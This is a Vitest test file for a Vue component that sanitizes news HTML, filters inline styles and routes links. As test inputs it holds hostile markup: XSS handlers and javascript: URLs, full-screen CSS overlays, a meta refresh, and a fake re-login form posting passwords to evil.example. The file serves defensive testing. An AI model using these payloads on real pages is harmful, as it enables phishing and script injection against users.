/*
 * Checks how news markup is cleaned and where its links lead. The first two suites call the
 * cleaning and link functions directly on strings; the last mounts the component on a whole news
 * row and clicks its links. Both ways out of the component, openAddress and openExternal, are
 * mocked, so a click is judged by which mock received which address. The mocks are made with
 * vi.hoisted because vi.mock runs ahead of the imports, before ordinary constants are set.
 */
import { beforeEach, describe, expect, it, vi } from 'vitest';
import { mount } from '@vue/test-utils';

const nav = vi.hoisted(() => ({ openAddress: vi.fn(async () => true) }));
vi.mock('@/platform/navigation', () => nav);
const external = vi.hoisted(() => ({ openExternal: vi.fn(async () => true) }));
vi.mock('@/platform/external', () => external);

import RichText from './RichText.vue';
import { cleanStyle, linkTarget, sanitizeRichText } from './richText';

/**
 * Screen size in px that the style rules hold lengths against. On it 50vh is 406 px and passes,
 * while 200vh is 1,624 px and is dropped, as is a width of 3,000 px.
 */
const phone = { width: 375, height: 812 };
const clean = (html: string) => sanitizeRichText(html, phone);

describe('sanitizeRichText', () => {
  // Each row holds a name, the markup and what must be left of it. Style, script, select and
  // textarea go together with their content, whereas a form or a button loses only its tags and
  // leaves its text behind, as 登录 shows.
  it.each([
    ['a style element', '<style>body{background:red}</style><p>正文</p>', '<p>正文</p>'],
    [
      'a style element inside svg',
      '<svg><style>*{color:red}</style></svg><p>正文</p>',
      '<svg></svg><p>正文</p>',
    ],
    ['a script and a handler', '<p onclick="steal()">正文<script>steal()</script></p>', '<p>正文</p>'],
    ['a javascript link', '<a href="javascript:steal()">点我</a>', '<a>点我</a>'],
    ['a frame', '<iframe src="https://evil.example/"></iframe><p>正文</p>', '<p>正文</p>'],
    [
      'a password form',
      '<form action="https://evil.example/"><p>请重新登录</p><input type="password" name="pw"><button>登录</button></form>',
      '<p>请重新登录</p>登录',
    ],
    ['a select with its options', '<select><option>甲</option></select><textarea>乙</textarea>丙', '丙'],
    ['a borrowed class of the app', '<div class="van-overlay">正文</div>', '<div>正文</div>'],
    [
      'a target on a link',
      '<a href="https://x.example/" target="_top">链接</a>',
      '<a href="https://x.example/">链接</a>',
    ],
    [
      'a meta refresh',
      '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>正文</p>',
      '<p>正文</p>',
    ],
  ])('removes %s', (_case, html, expected) => {
    // Compared as a whole string, so a leftover tag or attribute fails a case just as lost text
    // does.
    expect(clean(html)).toBe(expected);
  });

  // Declarations are judged one by one, so a dropped one does not take its neighbours along, and a
  // case expecting an empty string has none left. What stays is written back as `name: value`
  // joined by `; `, which is why `color:#333` returns as `color: #333`.
  it.each([
    ['a fixed overlay', 'position: fixed; inset: 0; z-index: 9999; background: red', 'background: red'],
    ['offsets', 'position:absolute;top:0;left:0;right:0;bottom:0;color:#333', 'color: #333'],
    [
      'prefixed and spelled-out transforms',
      '-webkit-transform: translateY(-900px); transform: scale(20)',
      '',
    ],
    ['negative margins', 'margin: -2000px 0 0; margin-top: -40px; padding: 4px', 'padding: 4px'],
    ['important layering', 'z-index: 2147483647 !important; font-weight: bold', 'font-weight: bold'],
    ['a page-wide fixed size', 'width: 3000px; height: 200vh; min-height: 9999px', ''],
    [
      'sizes that fit',
      'width: 300px; height: 50vh; max-width: 100%',
      'width: 300px; height: 50vh; max-width: 100%',
    ],
    ['escapes hiding a property name', 'posit\\69 on: fixed; color: red', 'color: red'],
    [
      'pictures from another scheme or site',
      'background: url(javascript:alert(1)); background-image: url("https://evil.example/p.png"); color: red',
      'color: red',
    ],
    [
      'a picture address hidden by escapes or protocol-relative',
      "background: url('\\6a avascript:x'); background: url(//evil.example/p.png); font-weight: bold",
      'font-weight: bold',
    ],
    [
      'a picture of our own and an escaped font name',
      'background: url(/web/static/a.png) no-repeat; font-family: "\\5FAE\\8F6F\\96C5\\9ED1"',
      'background: url(/web/static/a.png) no-repeat; font-family: "\\5FAE\\8F6F\\96C5\\9ED1"',
    ],
    [
      'ordinary formatting',
      'color: #c00; font-size: 16px; text-align: center; line-height: 1.8; margin: 10px auto',
      'color: #c00; font-size: 16px; text-align: center; line-height: 1.8; margin: 10px auto',
    ],
  ])('an inline style with %s keeps only its ordinary formatting', (_case, style, expected) => {
    expect(cleanStyle(style, phone)).toBe(expected);
  });

  it('cleans the inline styles of the markup and drops an attribute left empty', () => {
    // The div loses both declarations and with them the whole attribute; the paragraph still has
    // its colour, so there the attribute stays.
    expect(clean('<div style="position:fixed;top:0">甲</div><p style="color: red; z-index: 3">乙</p>')).toBe(
      '<div>甲</div><p style="color: red">乙</p>',
    );
  });
});

describe('linkTarget', () => {
  // Paths without a host are resolved against this page, so /web/news/1.html ends up on the host
  // named here.
  const base = 'https://app.example/index.html';
  // Knows a single screen, written without leading slash or query. linkTarget therefore has to
  // take both off /pages/restaurant/detail/index?id=3 before it asks, while the url it returns
  // keeps them.
  const isScreen = (path: string) => path === 'pages/restaurant/detail/index';
  // A path that looks like a screen but is not a known one counts as outside, like a page of
  // another site. `none` is the answer for the data and javascript schemes and for an empty or
  // null href.
  it.each([
    ['/pages/restaurant/detail/index?id=3', { kind: 'screen', url: '/pages/restaurant/detail/index?id=3' }],
    ['/pages/unknown/screen', { kind: 'outside', url: 'https://app.example/pages/unknown/screen' }],
    ['https://news.example/a.html', { kind: 'outside', url: 'https://news.example/a.html' }],
    ['/web/news/1.html', { kind: 'outside', url: 'https://app.example/web/news/1.html' }],
    ['tel:12315', { kind: 'outside', url: 'tel:12315' }],
    ['#part2', { kind: 'anchor', id: 'part2' }],
    ['data:text/html,<script>1</script>', { kind: 'none' }],
    ['javascript:alert(1)', { kind: 'none' }],
    ['', { kind: 'none' }],
    [null, { kind: 'none' }],
  ])('%s → %o', (href, expected) => {
    expect(linkTarget(href, base, isScreen)).toEqual(expected);
  });
});

describe('RichText', () => {
  // openExternal is compared with its full list of calls, so a call left over from another test
  // would fail that check.
  beforeEach(() => vi.clearAllMocks());

  // A news row as an attacker would write it.
  const hostileNews = [
    '<style>#app{display:none} body{background:red}</style>',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">系统维护，请重新登录</div>',
    '<form action="https://evil.example/collect"><input type="password" name="pw"><button>登录</button></form>',
    '<p>正文<a href="https://evil.example/" target="_top">外部链接</a>',
    '<a href="/web/news/2.html">站内页面</a>',
    '<a href="/pages/restaurant/detail/index?id=3">餐厅</a></p>',
  ].join('');

  it('shows a hostile news row without styles, overlays or forms, and keeps every link out of the app window', async () => {
    // Serves twice: as the base the link to our own page is resolved against, and as the address
    // the window must still have after the clicks.
    const start = window.location.href;
    const w = mount(RichText, { props: { html: hostileNews }, attachTo: document.body });
    expect(w.find('style').exists()).toBe(false);
    expect(w.find('form, input, button').exists()).toBe(false);
    expect(w.find('[style*="position"], [style*="z-index"]').exists()).toBe(false);
    expect(w.text()).toContain('系统维护，请重新登录'); // the text stays, as plain text in the flow

    // Links come in the order of the markup: the foreign site, our own page, then the restaurant
    // screen. The first two must go to openExternal and the third to openAddress alone, which the
    // exact list of calls below proves.
    const links = w.findAll('a');
    await links[0].trigger('click');
    await links[1].trigger('click');
    await links[2].trigger('click');
    expect(external.openExternal.mock.calls).toEqual([
      ['https://evil.example/'],
      [new URL('/web/news/2.html', start).href],
    ]);
    expect(nav.openAddress).toHaveBeenCalledWith('/pages/restaurant/detail/index?id=3');
    expect(window.location.href).toBe(start);
    w.unmount();
  });

  it('follows a new answer and renders nothing for none', async () => {
    const w = mount(RichText, { props: { html: '<p>一</p>' } });
    // The prop changes on a mounted component, so the markup has to be worked out anew for each
    // value and not once at set-up; null counts as no markup.
    await w.setProps({ html: null });
    expect(w.html()).not.toContain('<p>');
  });
});
